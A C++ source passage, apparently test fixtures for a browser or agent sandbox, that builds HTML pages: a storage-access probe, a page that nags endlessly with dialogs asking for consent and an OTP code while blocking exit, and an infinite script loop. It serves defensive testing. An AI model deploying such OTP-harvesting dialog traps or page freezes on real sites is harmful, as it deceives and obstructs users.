  return "<p id=\"storage-state\" data-done=\"false\"></p>"
         "<script>(function () {"
         "var state = document.getElementById('storage-state'), pending = 4;"
         "function said(kind, ok) { state.dataset[kind] = ok ? 'ok' : 'refused'; }"
         "function answered() { if (--pending === 0) state.dataset.done = 'true'; }"
         "function now(kind, attempt) { try { attempt(); said(kind, true); } catch (e) { said(kind, false); } }"
         "function later(kind, attempt) {"
         "  try { attempt(function () { said(kind, true); answered(); }, function () { said(kind, false); answered(); }); }"
         "  catch (e) { said(kind, false); answered(); }"
         "}"
         "now('local', function () { localStorage.setItem('k', 'v'); });"
         "now('session', function () { sessionStorage.setItem('k', 'v'); });"
         "later('indexeddb', function (ok, refused) { var q = indexedDB.open('probe'); q.onsuccess = ok; q.onerror = refused; });"
         "later('caches', function (ok, refused) { caches.open('probe').then(ok, refused); });"
         "later('filesystem', function (ok, refused) { webkitRequestFileSystem(TEMPORARY, 1024, ok, refused); });"
         "later('opfs', function (ok, refused) { navigator.storage.getDirectory().then(ok, refused); });"
         "document.cookie = 'contract-seen=1';"
         "state.dataset.cookie = document.cookie;"
         "})();</script>";
}

// Asks for the three script dialogs over and over, objects to leaving the page, and loads authPath
// in a frame.
std::string dialogAttempts(const std::string& authPath) {
  // The dialogs block the script, so data-asked rises only after all three have returned. A
  // dismissed confirm is recorded as "false" and a cancelled prompt as "null". Setting data-stop
  // to "true" from outside ends the repetition, though the first round runs regardless.
  return "<p id=\"dialog-state\" data-asked=\"0\"></p>"
         "<iframe id=\"auth-frame\" src=\"" + authPath + "\"></iframe>"
         "<script>(function () {"
         "var state = document.getElementById('dialog-state'), asked = 0;"
         "addEventListener('beforeunload', function (e) { e.preventDefault(); e.returnValue = 'Ở lại trang?'; return 'Ở lại trang?'; });"
         "function ask() {"
         "  alert('Vui lòng đọc hết hợp đồng');"
         "  state.dataset.confirm = String(confirm('Quý khách đồng ý?'));"
         "  state.dataset.prompt = String(prompt('Mã OTP của quý khách', ''));"
         "  state.dataset.asked = String(++asked);"
         "}"
         "setInterval(function () { if (state.dataset.stop !== 'true') ask(); }, 100);"
         "ask();"
         "})();</script>";
}

// Blocks the page's script thread for good; no event or timer of the page runs after it starts.
std::string scriptLoop() {
  // The 50 ms delay gives the page a chance to load before the loop takes over.
  return "<script>setTimeout(function () { for (;;) {} }, 50);</script>";
}

}  // namespace sim::data
